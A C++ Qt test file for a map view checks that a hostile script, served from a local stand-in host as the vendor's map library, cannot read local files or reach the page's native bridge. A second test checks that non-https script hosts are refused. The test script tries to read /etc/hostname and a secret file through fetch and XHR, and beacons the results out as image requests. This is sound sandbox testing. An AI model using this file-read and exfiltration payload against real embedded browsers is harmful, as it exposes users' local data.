// The map page against a hostile script host: the stand-in serves, as the
// vendor's map library, a script that tries to read local files (fetch and
// XHR of file: addresses, a file the test wrote holding a marker) and sends
// whatever it got back to the stand-in as image requests, and a frame that
// looks for the page's bridge. Nothing local may come back, and the frame
// finds no bridge.
#include <map>
#include <optional>
#include <string>

#include <QFile>
#include <QPointer>
#include <QSettings>
#include <QSignalSpy>
#include <gtest/gtest.h>

#include "../view/ViewTestSupport.h"
#include "BaiduMapView.h"
#include "LogCapture.h"
#include "OfflineMapService.h"
#include "StandInFixture.h"
#include "TlsTrust.h"
#include "VirtualLocation.h"

namespace {

constexpr int kPageTimeoutMs = 30000;
constexpr const char* kReportPath = "/report";
const std::string kMarker = "local-secret-7c1e";

// Every probe reports "<probe>=<outcome>" to base + "/report?r=...".
std::string hostileScript(const std::string& base, const QString& secretFile)
{
    const std::string fileUrl = QUrl::fromLocalFile(secretFile).toString().toStdString();
    return R"JS(
(function () {
    var base = ")JS" + base + R"JS(";
    function report(probe, value) {
        var img = new Image();
        img.src = base + "/report?r=" + encodeURIComponent(probe + "=" + String(value).slice(0, 200));
        (window.keep = window.keep || []).push(img);
    }
    report("ran", location.protocol);
    var targets = { secret: ")JS" + fileUrl + R"JS(", hostname: "file:///etc/hostname" };
    Object.keys(targets).forEach(function (name) {
        try {
            fetch(targets[name]).then(function (r) { return r.text(); })
                .then(function (t) { report("fetch-" + name, "read:" + t); },
                      function (e) { report("fetch-" + name, "denied:" + e); });
        } catch (e) {
            report("fetch-" + name, "denied:" + e);
        }
        try {
            var x = new XMLHttpRequest();
            x.open("GET", targets[name], false);
            x.send();
            report("xhr-" + name, "read:" + x.responseText);
        } catch (e) {
            report("xhr-" + name, "denied:" + e);
        }
    });
    var frame = document.createElement("iframe");
    frame.srcdoc = "<script>var i = new Image(); i.src = '" + base + "/report?r=' + encodeURIComponent("
        + "'frame-bridge=' + (typeof qt !== 'undefined' && qt && qt.webChannelTransport ? 'reachable' : 'none'));"
        + "window.keep = i;<\/script>";
    document.documentElement.appendChild(frame);
})();
)JS";
}

class MapPageHostile : public StandInFixture {
protected:
    void SetUp() override
    {
        StandInFixture::SetUp();
        // The web engine checks the stand-in's certificate against Qt's trust.
        ASSERT_TRUE(Platform::TlsTrust::applyToQt());
        secretFile = TestEnv::root() + "/map-secret.txt";
        QFile f(secretFile);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(kMarker.c_str());
        f.close();
        server.reply("GET", kReportPath, StandIn::Reply::empty(204));
        VirtualLocation::setMapAccessKey(StandIn::OfflineMapService::kAccessKey);
        VirtualLocation::setMapScriptHost(QString::fromStdString(server.baseUrl()));
    }

    void TearDown() override
    {
        delete view.data();
        ViewTest::flushDeletes();
        QSettings().remove("setting/map");
        StandInFixture::TearDown();
    }

    // probe -> outcome, from the image requests the page made.
    std::map<std::string, std::string> reports() const
    {
        std::map<std::string, std::string> out;
        for (const auto& r : server.requestsTo(kReportPath)) {
            const auto it = r.params.find("r");
            if (it == r.params.end())
                continue;
            const size_t eq = it->second.find('=');
            out[it->second.substr(0, eq)] = eq == std::string::npos ? "" : it->second.substr(eq + 1);
        }
        return out;
    }

    QString secretFile;
    QPointer<BaiduMapView> view;
};

}

TEST_F(MapPageHostile, AScriptFromTheScriptHostReadsNoLocalFileAndFindsNoBridgeInAFrame)
{
    server.on("GET", StandIn::OfflineMapService::kScriptPath, [this](const StandIn::Request&) {
        StandIn::Reply reply = StandIn::Reply::text(hostileScript(server.baseUrl(), secretFile), "application/javascript");
        reply.cipher = StandIn::Reply::Cipher::Plain;
        return reply;
    });
    view = new BaiduMapView(nullptr);
    view->resize(400, 300);
    view->show();

    const char* probes[] = { "ran", "fetch-secret", "xhr-secret", "fetch-hostname", "xhr-hostname", "frame-bridge" };
    ASSERT_TRUE(TestEnv::waitFor(
        [&] {
            const auto r = reports();
            for (const char* p : probes) {
                if (!r.count(p))
                    return false;
            }
            return true;
        },
        kPageTimeoutMs))
        << "the script's reports did not all arrive: " << server.requestsTo(kReportPath).size();

    const auto r = reports();
    // The page runs in an opaque origin, never a local (file or resource) one.
    EXPECT_EQ(r.at("ran"), "data:");
    EXPECT_EQ(view->page()->url().scheme(), "data");
    for (const char* p : { "fetch-secret", "xhr-secret", "fetch-hostname", "xhr-hostname" })
        EXPECT_EQ(r.at(p).rfind("denied:", 0), 0u) << p << " got " << r.at(p);
    EXPECT_EQ(r.at("frame-bridge"), "none");
    for (const auto& req : server.requestsTo(kReportPath)) {
        for (const auto& [key, value] : req.params)
            EXPECT_EQ(value.find(kMarker), std::string::npos) << "the local file reached the server";
    }
}

// A script host the settings name over plain http (or anything but https) is
// never asked: the page loads without the vendor's script and says so.
TEST_F(MapPageHostile, APlainHttpScriptHostIsNeverAsked)
{
    const QString port = QString::number(QUrl(QString::fromStdString(server.baseUrl())).port());
    const QString hosts[] = {
        "http://127.0.0.1:" + port,
        "file://" + TestEnv::root(),
        "ftp://127.0.0.1:" + port,
    };
    for (const QString& host : hosts) {
        SCOPED_TRACE(host.toStdString());
        server.clearRequests();
        VirtualLocation::setMapScriptHost(host);
        LogCapture log;
        view = new BaiduMapView(nullptr);
        QSignalSpy loaded(view.data(), &QWebEngineView::loadFinished);
        view->show();
        ASSERT_TRUE(TestEnv::waitFor([&] { return !loaded.isEmpty(); }, kPageTimeoutMs));
        std::optional<bool> failed;
        view->checkError([&failed](bool f) { failed = f; });
        ASSERT_TRUE(TestEnv::waitFor([&] { return failed.has_value(); }, kPageTimeoutMs));
        EXPECT_TRUE(*failed);
        EXPECT_TRUE(log.contains("setting/map/scriptHost is not an https address"));
        EXPECT_TRUE(server.requestsTo(StandIn::OfflineMapService::kScriptPath).empty());
        delete view.data();
        ViewTest::flushDeletes();
    }
}
